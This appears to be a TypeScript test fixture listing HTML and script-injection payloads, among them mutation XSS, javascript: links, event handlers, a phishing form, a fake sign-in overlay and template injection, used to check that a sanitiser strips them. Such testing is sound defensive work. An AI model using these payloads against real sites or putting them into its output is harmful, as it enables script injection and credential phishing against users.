/**
 * Payloads from the standard sanitiser test tables, each calling `__hostile(name)` if it ever runs.
 * The marker texts (HOSTILE-LINK, HOSTILE-BUTTON, ...) let the corpus find what came from a reply.
 */
export const HOSTILE_PAYLOADS: Array<[name: string, payload: string]> = [
  ['script', `<script>__hostile('script')</script>`],
  ['img onerror', `<img src=x onerror="__hostile('img')">`],
  ['unclosed img', `<img src=x onerror=__hostile('unclosed')//`],
  ['svg onload', `<svg onload="__hostile('svg')"></svg>`],
  ['svg script', `<svg><script>__hostile('svgscript')</script></svg>`],
  ['svg animate', `<svg><animate onbegin="__hostile('animate')" attributeName=x dur=1s></svg>`],
  ['svg xlink', `<svg><a xlink:href="javascript:__hostile('xlink')"><text x=20 y=20>HOSTILE-LINK</text></a></svg>`],
  ['mathml mutation', `<math><mtext><table><mglyph><style><img src=x onerror=__hostile('mathml')>`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=__hostile('noscript')>">`],
  ['split script', `<scr<script>ipt>__hostile('split')</script>`],
  ['javascript link', `<a href="javascript:__hostile('jslink')">HOSTILE-LINK</a>`],
  ['entity javascript link', `<a href="jav&#x09;ascript:__hostile('entity')">HOSTILE-LINK</a>`],
  ['data link', `<a href="data:text/html,<script>__hostile('data')</script>">HOSTILE-LINK</a>`],
  ['tel and sms links', `<a href="tel:+100">HOSTILE-LINK</a><a href="sms:+100">HOSTILE-LINK</a>`],
  ['protocol-relative link', `<a href="//elsewhere.example/x">HOSTILE-LINK</a>`],
  ['web link', `<a href="https://elsewhere.example/phish" target="_top">HOSTILE-LINK</a>`],
  ['iframe', `<iframe src="javascript:__hostile('iframe')"></iframe>`],
  [
    'object and embed',
    `<object data="javascript:__hostile('object')"></object><embed src="javascript:__hostile('embed')">`,
  ],
  ['details ontoggle', `<details open ontoggle="__hostile('details')">x</details>`],
  ['autofocus', `<input autofocus onfocus="__hostile('autofocus')">`],
  ['marquee', `<marquee onstart="__hostile('marquee')">x</marquee>`],
  ['video source', `<video><source onerror="__hostile('video')"></video>`],
  ['body onload', `<body onload="__hostile('body')">`],
  ['table background', `<table background="javascript:__hostile('background')"><tr><td>x</td></tr></table>`],
  [
    'phishing form',
    `<form action="https://elsewhere.example/x"><input type=password name=hostile><button>HOSTILE-BUTTON</button></form>`,
  ],
  [
    'fixed overlay',
    `<div style="position:fixed;inset:0;z-index:99999;background:#fff">HOSTILE-OVERLAY Sign in again</div>`,
  ],
  ['style element', `<style>body{display:none}</style>`],
  ['app class', `<div class="shell-loader">HOSTILE-CLASS</div>`],
  [
    'meta refresh and base',
    `<meta http-equiv="refresh" content="0;url=https://elsewhere.example"><base href="https://elsewhere.example/">`,
  ],
  ['stylesheet link', `<link rel=stylesheet href="https://elsewhere.example/x.css">`],
  ['template text', `HOSTILE{{7*7}}{{constructor.constructor('__hostile("template")')()}}`],
  ['attribute breakout', `"><img src=x onerror=__hostile('breakout')>`],
  ['quote breakout', `'-__hostile('quote')-'`],
]
